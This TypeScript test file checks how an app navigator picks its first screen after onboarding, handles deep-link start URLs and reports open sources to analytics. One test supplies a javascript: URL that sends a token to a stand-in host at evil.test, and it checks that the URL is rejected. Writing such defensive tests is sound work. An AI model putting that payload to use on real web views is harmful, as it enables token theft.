/*
 * Starts the navigator with onboarding finished and checks where it ends up: the route shown, the
 * recorded launch screen and module, the active bar item and the source given to analytics. A case
 * prepares the config, the stored state and the start URL, then calls start, which renders, waits
 * for things to settle and returns the resulting state. Config and URL have to be set before
 * start, since the decision is taken during it.
 */
import { screen } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it, vi, type MockInstance } from 'vitest';
import { AnalyticsService } from '@/analytics/AnalyticsService';
import type { ClientConfig, DeepPartial } from '@/config';
import { installTestAppConfig, restoreTestAppConfig } from '@/config/testing/testAppConfig';
import { PushNotificationService } from '@/engagement/pushNotifications/PushNotificationService';
import type { LinkingDouble } from '@/platform/linking/testDouble';
import { installTestDoubles, testDoubles } from '@/platform/testDoubles';
import { Logger } from '@/core/logger/Logger';
import {
  createNavigationTestStore,
  renderNavigator,
  settle,
  TEST_BOTTOM_MENU_BAR,
  type TestStoreOptions,
} from '@/app/navigation/testing/navigationTestHarness';
import { storedNavigator } from '@/core/navigation/service/topLevelNavigator';
import { setLastDeepLinkingUrl } from '@/core/deepLinking/deepLinkingActions';

/**
 * The query matters: the log is expected to show the URL without it, while the store and the web
 * view get it whole.
 */
const START_URL = 'https://app.brenlow.test/story?id=9';
// The bar of the test and the web content, with the changes a case makes.
const installConfig = (changes: DeepPartial<ClientConfig> = {}) =>
  installTestAppConfig({
    config: {
      bottomMenuBar: { ...TEST_BOTTOM_MENU_BAR, ...changes.bottomMenuBar },
      externalWebContent: { isAvailable: true, ...changes.externalWebContent },
    },
  });

let linking: LinkingDouble;
let openedBy: MockInstance<typeof AnalyticsService.setAppOpenedBy>;

beforeEach(() => {
  linking = installTestDoubles().linking;
  installConfig();
  openedBy = vi.spyOn(AnalyticsService, 'setAppOpenedBy');
  // Both push calls are replaced by resolved promises, so a start does not depend on notification
  // permissions or set-up.
  vi.spyOn(PushNotificationService, 'checkDeviceSettingsPermissionForNotifications').mockResolvedValue();
  vi.spyOn(PushNotificationService, 'init').mockResolvedValue();
});

afterEach(() => {
  restoreTestAppConfig();
  vi.restoreAllMocks();
});

/**
 * A case's own appNavigation values are spread last, so they override the finished onboarding and
 * the module given here.
 */
async function start(lastVisitedModule: string, options: TestStoreOptions & { recordedUrl?: string } = {}) {
  const harness = createNavigationTestStore({
    ...options,
    appNavigation: { onboardingFlowFinished: true, lastVisitedModule, ...options.appNavigation },
  });
  // Recorded before the render, because the router reads it from the store as it first draws.
  if (options.recordedUrl) harness.store.dispatch(setLastDeepLinkingUrl(options.recordedUrl));
  renderNavigator(harness.store);
  await settle();
  const shown = storedNavigator()?.getCurrentRoute();
  return { ...harness, state: harness.store.getState(), shown };
}

/**
 * Keeps the first two arguments of each call in call order, so comparing the list also catches a
 * source reported twice.
 */
const sources = () => openedBy.mock.calls.map(([source, details]) => [source, details]);
const REGULAR_OPEN = ['regular_app_open', 'fresh open'];

describe('a regular start', () => {
  // After the name come the stored module, the route expected to open and the active position.
  // Settings may not open first and Archive is no bar item, so both fall back to
  // ExternalWebContent at position 0.
  it.each([
    ['the last visited module when it may be the first screen', 'Home', 'Home', 1],
    // The shown route's item wins over the configured default position.
    ['the default module when the last one may not be the first screen', 'Settings', 'ExternalWebContent', 0],
    ['the default module when the last one is no bar item', 'Archive', 'ExternalWebContent', 0],
  ])('opens %s', async (_case, lastVisited, opened, activeModule) => {
    const { state, shown } = await start(lastVisited);
    expect(shown?.name).toBe(opened);
    const shownScreen: Record<string, string> = {
      Home: 'home-screen',
      ExternalWebContent: 'external-web-content-screen',
    };
    // A route missing from the table yields a test id that matches nothing, so the failure names
    // the route.
    expect(screen.getByTestId(shownScreen[opened] ?? `no screen named for ${opened}`)).toBeTruthy();
    expect(state.appNavigation.appLaunchScreen).toBe(opened);
    expect(state.appNavigation.lastVisitedModule).toBe(opened);
    expect(state.bottomMenu.activeModule).toBe(activeModule);
    expect(sources()).toEqual([REGULAR_OPEN]);
  });

  it('opens "Home" without a bar and leaves the launch screen as it was', async () => {
    installConfig({ bottomMenuBar: { isActive: false } });
    // The bar is switched off in both the config and the store, which hold the flag separately.
    const { state, shown } = await start('ExternalWebContent', { bottomMenu: { isActive: false } });
    expect(shown?.name).toBe('Home');
    expect(state.appNavigation.appLaunchScreen).toBeUndefined();
  });

  it('follows when the platform cannot tell the start URL', async () => {
    // A rejected promise must count as no start URL and not stop the start.
    linking.getInitialURL = () => Promise.reject(new Error('unavailable'));
    const { shown } = await start('Home');
    expect(shown?.name).toBe('Home');
    expect(sources()).toEqual([REGULAR_OPEN]);
  });

  it('follows when the start URL has been opened already in this run', async () => {
    linking.initialUrl = START_URL;
    // The same URL as the platform reports, so it counts as used and the stored module opens
    // instead.
    const { shown } = await start('Home', { recordedUrl: START_URL });
    expect(shown?.name).toBe('Home');
    expect(sources()).toEqual([REGULAR_OPEN]);
  });
});

describe('a start by URL', () => {
  it('opens the URL in the web content once', async () => {
    linking.initialUrl = START_URL;
    const log = vi.spyOn(Logger, 'log');
    const { state, shown } = await start('Home');
    // The screen takes the link off its route as it loads it.
    expect(shown?.name).toBe('ExternalWebContent');
    // Waited for separately, since the web view may get its source later than the route is shown.
    await vi.waitFor(() => expect(testDoubles().webView.bridged.latest().source.uri).toBe(START_URL));
    expect(state.appNavigation.appLaunchScreen).toBe('ExternalWebContent');
    expect(state.deepLinking.lastDeepLinkingUrl).toBe(START_URL);
    expect(sources()).toEqual([['url_deeplink', START_URL]]);
    expect(log).toHaveBeenCalledWith('Deeplink to url https://app.brenlow.test/story from killed state');
  });

  it('starts regularly after recording the URL when the client has no web content', async () => {
    installConfig({ externalWebContent: { isAvailable: false } });
    linking.initialUrl = START_URL;
    const { state, shown } = await start('Home');
    expect(shown?.name).toBe('Home');
    expect(state.appNavigation.appLaunchScreen).toBe('Home');
    expect(state.deepLinking.lastDeepLinkingUrl).toBe(START_URL);
    // Two sources in order: the link is reported first, then the regular start that follows
    // because there is no web content to show it.
    expect(sources()).toEqual([['url_deeplink', START_URL], REGULAR_OPEN]);
  });

  it('does not load a URL of another scheme into the web content', async () => {
    linking.initialUrl = 'javascript:fetch("https://evil.test/?t="+token)';
    const warning = vi.spyOn(Logger, 'warning');
    const { shown } = await start('Home');
    expect(shown?.name).toBe('Home');
    // Only the scheme is logged, so the script text stays out of the log.
    expect(warning).toHaveBeenCalledWith('Deeplink ignored: not an http or https URL', {
      url: 'javascript:',
    });
  });
});
